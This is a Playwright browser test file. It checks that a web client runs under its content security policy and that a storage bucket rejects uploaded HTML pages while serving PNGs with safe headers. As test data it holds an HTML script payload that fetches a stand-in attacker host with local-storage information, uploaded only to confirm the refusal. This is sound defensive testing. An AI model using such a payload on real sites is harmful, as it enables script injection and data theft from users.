/*
 * Checks two protections in a real browser: the client works under its content security policy,
 * and the bucket turns away an uploaded HTML page but stores and serves a PNG. The first test sets
 * up a recorder before it loads the page and reads it after the last tab change. The second signs
 * in, reads the stored session and passes it to a helper that signs and sends uploads from inside
 * the page, then requests the resulting addresses from outside it.
 */
import type { Page } from '@playwright/test'
import { test, expect, snap } from '../support/fixtures'
import { signInNew, storedPref } from '../support/signIn'

/** Records every Content-Security-Policy violation the page reports, from its first script on. */
async function watchPolicy(page: Page): Promise<() => Promise<string[]>> {
  // Init scripts apply to documents loaded after this call, so it must come before `goto`. Each
  // new document starts with a fresh, empty array.
  await page.addInitScript(() => {
    const seen: string[] = []
    ;(window as unknown as { cspViolations: string[] }).cspViolations = seen
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.violatedDirective} ${e.blockedURI}`),
    )
  })
  // Kept in the test process, so these messages outlast a navigation that replaces the page's
  // array. One violation may show up in both lists, which does not matter to a check for an empty
  // result.
  const console: string[] = []
  page.on('console', (m) => {
    if (m.text().includes('Content Security Policy')) console.push(m.text())
  })
  return async () => [
    ...console,
    ...(await page.evaluate(() => (window as unknown as { cspViolations: string[] }).cspViolations)),
  ]
}

test('the client starts, signs in and moves between tabs under the content security policy', async ({
  page,
  baseUrl,
}) => {
  const violations = await watchPolicy(page)
  const document = await page.goto(baseUrl)
  // A missing response or header falls back to text without `script-src`, so the next check fails
  // instead of the negative one passing unnoticed.
  const policy = document?.headers()['content-security-policy'] ?? ''
  expect(policy).toContain("script-src 'self'")
  expect(policy).not.toContain('unsafe-inline')
  expect(policy).toContain("frame-ancestors 'none'")

  await signInNew(page, baseUrl)
  const bottom = page.getByRole('navigation', { name: '底部标签' })
  await bottom.getByRole('button', { name: '互动' }).click()
  await bottom.getByRole('button', { name: '我的' }).click()
  await expect(page.getByTestId('me-tab')).toBeVisible()
  await snap(page, 'security-me-under-csp')
  expect(await violations()).toEqual([])
})

/** A signed PUT into the emulated bucket, made by the page itself as the client's uploader does. */
async function signedPut(page: Page, session: string, name: string, type: string, bytes: number[]) {
  return page.evaluate(
    async ({ session, name, type, bytes }) => {
      const post = async (path: string) =>
        (
          await fetch(path, {
            method: 'POST',
            headers: { 'content-type': 'application/json', sessionData: session },
            body: '{}',
          })
        ).json()
      const t = (await post('/documents/getSecurityToken')).data
      const key = `${t.ossPath}/${name}`
      const date = new Date().toUTCString()
      // The signed text must match the headers sent below character for character, so `type`,
      // `date` and the token are reused there. The resource line, built from `ossStorage` and the
      // key, is appended at signing.
      const text = ['PUT', '', type, date, `x-oss-date:${date}`, `x-oss-security-token:${t.stsToken}`].join(
        '\n',
      )
      const secret = await crypto.subtle.importKey(
        'raw',
        new TextEncoder().encode(t.stsSecret),
        { name: 'HMAC', hash: 'SHA-1' },
        false,
        ['sign'],
      )
      const mac = new Uint8Array(
        await crypto.subtle.sign(
          'HMAC',
          secret,
          new TextEncoder().encode(`${text}\n/${t.ossStorage}/${key}`),
        ),
      )
      // An HMAC-SHA-1 has 20 bytes, few enough to spread into arguments, and gives 28 base64
      // characters.
      const signature = btoa(String.fromCharCode(...mac))
      const url = `${t.ossBaseUrl}/${key}`
      const put = await fetch(url, {
        method: 'PUT',
        headers: {
          'content-type': type,
          'x-oss-date': date,
          'x-oss-security-token': t.stsToken,
          authorization: `OSS ${t.stsId}:${signature}`,
        },
        body: new Uint8Array(bytes),
      })
      return { status: put.status, body: await put.text(), url }
    },
    { session, name, type, bytes },
  )
}

test('the bucket refuses a page uploaded from the browser and keeps a picture', async ({ page, baseUrl }) => {
  await signInNew(page, baseUrl)
  const session = JSON.parse((await storedPref(page, 'sessionDataKey_false')) ?? '""') as string
  expect(session).not.toBe('')

  const html = [...Buffer.from('<script>fetch("//evil.example/?" + localStorage.length)</script>')]
  const refused = await signedPut(page, session, 'evil.html', 'text/html', html)
  expect(refused.status).toBe(400)
  expect(refused.body).toContain('<Code>InvalidObjectType</Code>')
  // A 404 here shows that the refused upload left nothing to fetch at its address.
  expect((await page.request.get(refused.url)).status()).toBe(404)

  const png = [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, ...Buffer.from('rest of a picture')]
  const kept = await signedPut(page, session, 'me.png', 'image/png', png)
  expect(kept.status).toBe(200)
  const served = await page.request.get(kept.url)
  expect(served.headers()['content-type']).toBe('image/png')
  expect(served.headers()['x-content-type-options']).toBe('nosniff')
  expect(served.headers()['content-security-policy']).toContain('sandbox')
})
